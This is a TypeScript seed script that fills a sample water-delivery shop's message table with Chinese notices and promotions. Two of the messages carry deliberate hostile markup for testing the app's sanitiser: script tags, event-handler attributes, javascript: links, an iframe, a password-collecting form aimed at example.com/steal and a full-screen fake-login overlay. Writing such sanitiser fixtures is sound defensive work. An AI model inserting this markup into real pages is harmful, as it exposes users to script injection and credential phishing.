// The sample shop's messages: a dozen notices (more than one page), and a few of every other type.
// Some bodies carry markup that must never run in the app (scripts, event handlers, javascript:
// links, frames); the app's sanitiser removes it.
import type { Db } from '../db/schema'

const HOUR = 60 * 60 * 1000
const DAY = 24 * HOUR

const NOTICES = [
  ['春节期间配送安排', '除夕至初三暂停配送，初四起恢复正常。'],
  ['配送时段调整通知', '即日起上午配送时段调整为 9:00-12:00。'],
  ['新版App上线', '新版App支持水票下单与配送记录查询。'],
  ['仓库盘点暂停发货', '本周日仓库盘点，当天订单顺延一天配送。'],
  ['客服热线时间调整', '客服热线服务时间调整为 8:00-20:00。'],
  ['暴雨天气配送提醒', '受暴雨影响，部分区域配送可能延迟。'],
  ['发票开具说明', '订单完成后可联系客服开具增值税发票。'],
  ['积分规则更新', '每消费1元积1分，积分可在下单时抵扣。'],
  ['空桶回收说明', '配送桶装水时可将空桶交给配送员回收。'],
  ['账户安全提醒', '请勿向任何人透露短信验证码。'],
  ['国庆配送安排', '国庆期间正常配送，订单高峰请提前下单。'],
  ['中秋礼盒预订', '中秋礼盒现已开放预订，数量有限。'],
] as const

function body(title: string, text: string, picture: string): string {
  return [
    `<p>尊敬的客户：</p>`,
    `<p>${text}</p>`,
    `<p><img src="/static/images/messages/${picture}" alt="${title}"></p>`,
    `<p>感谢您一直以来对 <strong>Tovimo</strong> 的支持！</p>`,
  ].join('')
}

// Markup an attacker might slip into a message body; none of it may run or stay in the page.
const HOSTILE = [
  '<script>window.__xss = "script"</script>',
  '<img src="x" onerror="window.__xss = \'onerror\'" alt="">',
  '<p><a href="javascript:window.__xss=\'link\'">点此领取红包</a></p>',
  '<iframe src="https://example.com/phish" width="300" height="200"></iframe>',
  '<div onmouseover="window.__xss=\'hover\'" style="color:#eb3729">鼠标移过来</div>',
  '<svg><script>window.__xss = "svg"</script></svg>',
  '<form action="https://example.com/steal"><input name="password" placeholder="输入密码领奖"></form>',
].join('')

// A body that tries to lay a fake login over the whole screen.
const OVERLAY = [
  '<div style="position:fixed;top:0;left:0;right:0;bottom:0;z-index:99999;background:#fff;padding-top:200px">',
  '<p>系统升级，请<a href="https://example.com/phish">点此重新登录</a></p></div>',
  '<p><a href="JaVaScRiPt:window.__xss=\'case\'">查看详情</a></p>',
].join('')

export async function seedSample(db: Db, now: number): Promise<void> {
  const rows: { type: string; title: string; summary: string; image: string; content: string; published_at: number }[] = []

  NOTICES.forEach(([title, text], i) => {
    rows.push({
      type: '1',
      title,
      summary: text,
      image: i % 3 === 2 ? 'messages/holiday.svg' : 'messages/notice.svg',
      content: body(title, text, 'notice.svg'),
      published_at: now - (i + 1) * DAY,
    })
  })
  rows[1]!.content += OVERLAY
  // one notice with no summary of its own and one whose summary repeats the title
  rows[3]!.summary = ''
  rows[5]!.summary = rows[5]!.title

  const others: [string, string, string, string][] = [
    ['2', '进口零食新品上架', '多款进口零食上架，整箱进货更优惠。', 'newgoods.svg'],
    ['2', '夏季饮料新品', '新品饮料到货，支持多倍数起订。', 'newgoods.svg'],
    ['2', '精品桶装水上新', '高端山泉水新品，可用水票下单。', 'water.svg'],
    ['3', '饮料整箱限时特价', '指定饮料整箱直降，数量有限先到先得。', 'promo.svg'],
    ['3', '粮油专场促销', '食用油、大米专场促销，低至85折。', 'promo.svg'],
    ['3', '秒杀专场每日开抢', '每天多个场次，秒杀价限量抢购。', 'promo.svg'],
    ['4', '满300减30', '订单满300元立减30元，可与积分同享。', 'fullreduce.svg'],
    ['4', '满500送矿泉水', '订单满500元赠送矿泉水一箱。', 'fullreduce.svg'],
  ]
  others.forEach(([type, title, summary, picture], i) => {
    const hostile = type === '3' && i === 3
    rows.push({
      type,
      title,
      summary,
      image: `messages/${picture}`,
      content:
        body(title, summary, picture) +
        (hostile ? HOSTILE : '') +
        `<p><img src="/static/images/messages/${type === '4' ? 'promo.svg' : 'fullreduce.svg'}" alt="活动海报"></p>`,
      published_at: now - i * 5 * HOUR - HOUR,
    })
  })

  await db.insertInto('messages').values(rows).execute()
}
